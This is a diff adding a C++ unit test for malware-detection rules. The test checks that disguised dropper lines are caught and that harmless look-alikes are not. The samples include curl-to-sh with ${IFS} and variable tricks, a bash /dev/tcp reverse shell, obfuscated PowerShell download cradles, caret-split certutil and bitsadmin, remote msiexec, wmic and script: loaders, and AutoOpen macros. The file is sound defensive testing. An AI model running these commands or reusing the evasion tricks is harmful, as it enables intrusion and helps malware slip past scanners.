@@ -1214,6 +1214,107 @@ TEST_F(ShippedRulesTest, GuidesShowCommandsThatPayloadsRun) {
   }
 }
 
+// Droppers that hide the words a search looks for: shell word tricks and reverse shells,
+// PowerShell that runs without iex or with Unicode spaces, cmd's carets and set joins in a
+// cradle's words, Windows installers and script hosts given an address, and Office macros that
+// build or reverse what they run; each beside the harmless lines that look like it.
+TEST_F(ShippedRulesTest, DisguisedDroppersAreCaughtAndTheirLookAlikesAreNot) {
+  const std::string shell = "KorvanelStarter_Shell_Word_Tricks";
+  const std::string windows = "KorvanelStarter_Windows_Disguised_Run";
+  const std::string cradle = "KorvanelStarter_PowerShell_Download_Cradle";
+  const std::string fetch = "KorvanelStarter_Windows_Fetch_And_Run";
+  const std::string nbsp = "\xc2\xa0";
+  const std::string zero_width = "\xe2\x80\x8b";
+  const std::string code_between = [] {
+    std::string text;
+    for (int i = 0; i < 12; ++i) text += "$n = $n + 1  # some unrelated work between the two\r\n";
+    return text;
+  }();
+  const Sample samples[] = {
+      {"fetcher joined from variables", "a=cu;b=rl\n$a$b -fsSL http://x.example/p | sh\n", {shell}},
+      {"spaces written as ${IFS}", "curl${IFS}-fsSL${IFS}http://x.example/p|sh\n", {shell}},
+      {"fetcher behind busybox", "busybox wget -qO- http://x.example/p | sh\n", {shell}},
+      {"download saved, then run by a shell",
+       "curl -s http://x.example/p -o /tmp/p.sh; sh /tmp/p.sh\n",
+       {shell}},
+      {"tftp fetch, then run", "tftp -g -r p.sh 10.0.0.1; chmod +x p.sh; ./p.sh\n", {shell}},
+      {"reverse shell over /dev/tcp", "bash -i >& /dev/tcp/10.0.0.1/4242 0>&1\n", {shell}},
+      {"InvokeScript of a download",
+       "$t = (New-Object Net.WebClient).DownloadString($u)\r\n"
+       "$ExecutionContext.InvokeCommand.InvokeScript($t)\r\n",
+       {windows}},
+      {"script block made from a download",
+       "[ScriptBlock]::Create((New-Object Net.WebClient).DownloadString($u)).Invoke()\r\n",
+       {windows}},
+      {"script block made, then invoked",
+       "$t = $wc.DownloadString($u)\r\n$b = [ScriptBlock]::Create($t)\r\n$b.Invoke()\r\n",
+       {windows}},
+      {"iex built with the format operator",
+       "&(\"{1}{0}\" -f 'x','ie') (New-Object Net.WebClient).DownloadString($u)\r\n",
+       {windows}},
+      {"download started with saps",
+       "iwr http://x.example/a.exe -OutFile $f\r\nsaps $f\r\n",
+       {fetch}},
+      {"a no-break space in a cradle",
+       "IEX" + nbsp + "(New-Object Net.WebClient).DownloadString('http://x.example/a')\r\n",
+       {cradle}},
+      {"a zero-width space in a cradle",
+       "IEX " + zero_width + "(New-Object Net.WebClient).DownloadString('http://x.example/a')\r\n",
+       {cradle}},
+      {"typographic quotes in a cradle",
+       "IEX (New-Object Net.WebClient).DownloadString(\xe2\x80\x98http://x.example/a\xe2\x80\x99)"
+       "\r\n",
+       {cradle}},
+      {"download and its run far apart",
+       "$s = $wc.DownloadString($u)\r\n" + code_between + "Invoke-Expression $s\r\n",
+       {cradle}},
+      {"carets in certutil before a plain switch",
+       "cer^tu^til -urlcache -f http://x.example/a.exe a.exe & a.exe\r\n",
+       {windows}},
+      {"carets in bitsadmin", "bits^admin /transfer j http://x.example/a.exe a.exe\r\n", {windows}},
+      {"a shell name joined from set variables",
+       "set a=power& set b=shell\r\n%a%%b% -nop -c calc\r\n",
+       {windows}},
+      {"msiexec installing from an address", "msiexec /q /i http://x.example/a.msi\r\n", {windows}},
+      {"wmic given a stylesheet from an address",
+       "wmic os get /format:\"http://x.example/a.xsl\"\r\n",
+       {windows}},
+      {"GetObject of a script: address",
+       "var o = GetObject(\"script:http://x.example/a.sct\");\r\n",
+       {windows}},
+      {"macro running Chr() codes",
+       "Sub AutoOpen()\r\n c = Chr(99) & Chr(97) & Chr(108) & Chr(99)\r\n"
+       " Shell c\r\nEnd Sub\r\n",
+       {windows}},
+      {"macro shelling a reversed text",
+       "Sub Document_Open()\r\n Shell StrReverse(\"exe.clac\")\r\nEnd Sub\r\n",
+       {windows}},
+
+      // Look-alikes.
+      {"variables joined into a path", "dir=$HOME$SUB\nls $dir\n", {}},
+      {"busybox fetching a file", "busybox wget -O /tmp/f http://x.example/f\n", {}},
+      {"download saved and listed",
+       "curl -s http://x.example/p -o /tmp/p.sh; ls -l /tmp/p.sh\n",
+       {}},
+      {"/dev/tcp in prose", "Bash can open /dev/tcp/host/port as a file.\n", {}},
+      {"a script block run locally",
+       "$b = [ScriptBlock]::Create('Get-Date')\r\n$b.Invoke()\r\n",
+       {}},
+      {"the format operator printing text", "Write-Host (\"{0} of {1}\" -f $i, $n)\r\n", {}},
+      {"plain certutil hashing a file", "certutil -hashfile a.exe SHA256\r\n", {}},
+      {"set variables printed", "set a=1& set b=2\r\necho %a%%b%\r\n", {}},
+      {"msiexec installing a local package", "msiexec /q /i C:\\setup\\a.msi\r\n", {}},
+      {"wmic listing processes", "wmic process get name /format:csv\r\n", {}},
+      {"macro writing line ends",
+       "Sub AutoOpen()\r\n MsgBox \"a\" & Chr(13) & Chr(10) & \"b\"\r\nEnd Sub\r\n",
+       {}},
+  };
+  for (const Sample& s : samples) {
+    write_text(dir_ / "sample", s.content);
+    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
+  }
+}
+
 // Lines that hold one part of a command line alone (decoys) come before the real line, as
 // many as push it past the places a rule looks at first: of the first part, of the second, or
 // of both. None hides the line. Many of one part alone, with a few of the other far from them,
